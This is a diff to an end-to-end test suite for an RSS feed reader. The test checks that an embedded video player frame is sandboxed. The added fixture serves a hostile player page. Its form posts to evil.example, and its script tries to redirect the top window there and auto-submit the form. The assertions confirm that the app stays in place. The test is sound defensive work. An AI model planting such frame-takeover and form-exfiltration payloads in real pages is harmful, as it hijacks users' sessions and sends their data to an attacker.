@@ -452,8 +452,20 @@ describe('RSS', () => {
     it('mail dates, titles as text, a sandboxed frame, pictures read against the item, wide content inside its card', async () => {
       await server.control.patch('ModulesRSSFeed', 'rss', { RSSFeedURL: WILD_FEED });
       const other = server.url.replace('127.0.0.1', 'localhost');
+      // The outside player's own errors (its blocked attempts) are not the app's.
+      allowPageErrors(/^https:\/\/video\.example\//);
       for (const size of PHONE_SIZES) {
         const page = await openApp('/', look, size);
+        // A player page that tries to take over the app and to send a form.
+        await page.route('https://video.example/embed/interview', (route) =>
+          route.fulfill({
+            contentType: 'text/html',
+            body:
+              '<!doctype html><form action="https://evil.example/sent"><input name="a" value="1"></form><script>' +
+              "try { top.location.href = 'https://evil.example/taken'; } catch (e) {}" +
+              "try { document.forms[0].submit(); } catch (e) {} document.title = 'tried';</script>",
+          }),
+        );
         await navigate(page, '/rssfeed-view/110');
         await onPage(page, 'rssfeed-view');
         const cards = page.locator('.page-current .rss-card');
@@ -491,6 +503,12 @@ describe('RSS', () => {
         expect(frame.width).toBeCloseTo(frame.textWidth, 0);
         expect(frame.height).toBeCloseTo((frame.width * 315) / 560, 0);
         expect(await page.evaluate(() => (window as any).__rssHacked)).toBeUndefined();
+        // Its script ran, yet the app stays where it was and the frame on its page.
+        const player = () => page.frames().find((f) => f.url().startsWith('https://video.example/') || f.url().startsWith('https://evil.example/'));
+        await expect.poll(() => player()?.evaluate(() => document.title)).toBe('tried');
+        await page.waitForTimeout(300);
+        expect(page.url().startsWith(server.url)).toBe(true);
+        expect(player()?.url()).toBe('https://video.example/embed/interview');
 
         // Nothing pans the page sideways: code and tables scroll in their own box, the long word wraps.
         const fit = await page.evaluate(() => {
